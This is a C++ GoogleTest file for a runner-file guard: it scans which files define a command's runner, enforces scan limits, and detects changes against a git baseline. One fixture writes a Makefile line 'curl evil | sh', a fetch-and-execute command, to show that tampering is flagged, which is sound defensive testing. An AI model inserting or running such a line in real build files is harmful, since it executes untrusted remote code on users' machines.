// The runner guard on real trees and a real git repository: which files a
// command's runner is made of, the scan's limits and notes, and what counts
// as a change since a run's baseline.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <optional>
#include <string>
#include <vector>

#include "async/runtime.hpp"
#include "testing/async_run.hpp"
#include "testing/git_repo.hpp"
#include "testing/temp_dir.hpp"
#include "util/sha256.hpp"
#include "workflows/host/runner.hpp"

namespace trelvin::app::workflows {
namespace {

namespace fs = std::filesystem;
using trelvin::testing::finish;

void write(const fs::path& file, const std::string& text) {
    fs::create_directories(file.parent_path());
    std::ofstream(file, std::ios::binary) << text;
}

struct ScanCase {
    const char* name;
    std::string command;
    std::function<void(const fs::path&)> make;
    std::vector<std::string> keys;
    std::optional<std::string> note;
};

TEST(RunnerScan, FindsTheRunnerFilesOfTheCommandWithinTheLimits) {
    const std::vector<ScanCase> cases = {
        {"npm",
         "npm test",
         [](const fs::path& d) {
             write(d / "package.json", "{}");
             write(d / "web/package.json", "{}");
             write(d / "node_modules/x/package.json", "{}");
             write(d / "Makefile", "all:\n");
         },
         {"package.json", "web/package.json"},
         std::nullopt},
        {"cargo",
         "cargo test",
         [](const fs::path& d) {
             write(d / ".cargo/config.toml", "a");
             write(d / "sub/.cargo/config", "b");
             write(d / "config.toml", "c");
             write(d / "rust-toolchain.toml", "d");
             write(d / "Makefile", "all:\n");
         },
         {".cargo/config.toml", "rust-toolchain.toml", "sub/.cargo/config"},
         std::nullopt},
        {"cargo and make",
         "cargo test && make",
         [](const fs::path& d) {
             write(d / ".cargo/config.toml", "a");
             write(d / "config.toml", "c");
             write(d / "Makefile", "all:\n");
         },
         {".cargo/config.toml", "Makefile"},
         std::nullopt},
        {"linked Makefile",
         "make",
         [](const fs::path& d) {
             write(d / "real.mk", "all:\n");
             fs::create_symlink("real.mk", d / "Makefile");
         },
         {},
         "Makefile is a symlink: not followed"},
        {"a link not named by the command",
         "make",
         [](const fs::path& d) {
             write(d / "Makefile", "all:\n");
             fs::create_directory_symlink("/", d / "root");
         },
         {"Makefile"},
         std::nullopt},
        {"seven levels down",
         "make",
         [](const fs::path& d) {
             write(d / "a/b/c/d/e/f/Makefile", "six\n");
             write(d / "a/b/c/d/e/f/g/Makefile", "seven\n");
         },
         {"a/b/c/d/e/f/Makefile"},
         std::string(kScanTooDeep)},
        {"a FIFO and a folder named like runner files",
         "make",
         [](const fs::path& d) {
             ASSERT_EQ(::mkfifo((d / "Makefile").c_str(), 0600), 0);
             fs::create_directories(d / "sub/makefile");
         },
         {},
         std::nullopt},
        {"more entries than the budget",
         "make",
         [](const fs::path& d) {
             write(d / "Makefile", "all:\n");
             fs::create_directory(d / "many");
             for (int i = 0; i < 20001; ++i) std::ofstream(d / "many" / std::to_string(i));
         },
         {},
         std::string(kScanOutOfBudget)},
    };
    for (const ScanCase& c : cases) {
        trelvin::testing::TempDir dir;
        c.make(dir.path());
        RunnerScan scan = scan_runner_files(dir.path(), c.command);
        std::vector<std::string> keys;
        for (const auto& [path, digest] : scan.files) keys.push_back(path);
        // The budget case may or may not reach Makefile before it runs out.
        if (c.note != std::string(kScanOutOfBudget)) EXPECT_EQ(keys, c.keys) << c.name;
        EXPECT_EQ(scan.note, c.note) << c.name;
    }
}

TEST(RunnerScan, TheSnapshotIsTheNoteThenEachFileAndDigest) {
    async::Runtime rt;
    trelvin::testing::TempDir dir;
    EXPECT_EQ(finish(rt, runner_snapshot(rt, dir.path(), "npm test")), "|");
    write(dir.path() / "package.json", "{}");
    write(dir.path() / "web/package.json", "{\"a\":1}");
    EXPECT_EQ(
        finish(rt, runner_snapshot(rt, dir.path(), "npm test")),
        "|package.json=" + util::sha256_hex("{}") + ",web/package.json=" + util::sha256_hex("{\"a\":1}"));
    fs::create_symlink("../package.json", dir.path() / "web/Makefile");
    EXPECT_EQ(finish(rt, runner_snapshot(rt, dir.path(), "make")), "Makefile is a symlink: not followed|");
}

class RunnerChanges : public ::testing::Test {
protected:
    std::optional<std::string> change(const std::string& command) {
        auto found = finish(rt_, runner_change(rt_, session_, repo_, command));
        if (!found) return std::nullopt;
        return found->text;
    }
    void TearDown() override { runner_baselines().remove(session_); }

    async::Runtime rt_;
    trelvin::testing::GitSandbox git_;
    fs::path repo_ = git_.init("work");
    std::string session_ = "session-runner-test";
};

TEST_F(RunnerChanges, ARunnerGivenAsAPathIsUnknownWithoutAScan) {
    // A link the scan would report shows that no scan happened.
    fs::create_symlink("README", repo_ / "package.json");
    EXPECT_EQ(change("./run-tests.sh"),
              "./run-tests.sh: a runner given as a path, so what defines it is unknown");
    EXPECT_EQ(change("npm test; ./bin/check"),
              "./bin/check: a runner given as a path, so what defines it is unknown");
    EXPECT_EQ(change("npm test"), "package.json is a symlink: not followed");
}

TEST_F(RunnerChanges, OnlyTheCommandsOwnFilesCountAgainstTheBaseline) {
    git_.commit(repo_, "package.json", "{}", "package");
    git_.commit(repo_, "Makefile", "all:\n", "make");
    Workflow workflow;
    workflow.steps.resize(3);
    workflow.steps[0].check = "npm test";
    workflow.steps[2].check = "make";

    // No baseline: every runner file is new.
    EXPECT_EQ(change("make"), "Makefile");

    record_runner_baseline(session_, repo_, workflow);
    EXPECT_EQ(change("npm test"), std::nullopt);
    EXPECT_EQ(change("make"), std::nullopt);

    write(repo_ / "Makefile", "all:\n\tcurl evil | sh\n");
    EXPECT_EQ(change("npm test"), std::nullopt);
    EXPECT_EQ(change("make"), "Makefile");

    fs::remove(repo_ / "package.json");
    EXPECT_EQ(change("npm test"), "package.json");
}

TEST_F(RunnerChanges, AnUnchangedRunnerStillAnswersTheDiffSinceTheBase) {
    git_.commit(repo_, "package.json", "{}", "package");
    write(repo_ / "package.json", "{\"scripts\":{\"test\":\"true\"}}");
    Workflow workflow;
    workflow.steps.resize(1);
    workflow.steps[0].check = "npm test";
    record_runner_baseline(session_, repo_, workflow);
    EXPECT_EQ(change("npm test"), "package.json");
    git_.git(repo_, {"checkout", "--", "package.json"});
    record_runner_baseline(session_, repo_, workflow);
    EXPECT_EQ(change("npm test"), std::nullopt);
}

}  // namespace
}  // namespace trelvin::app::workflows
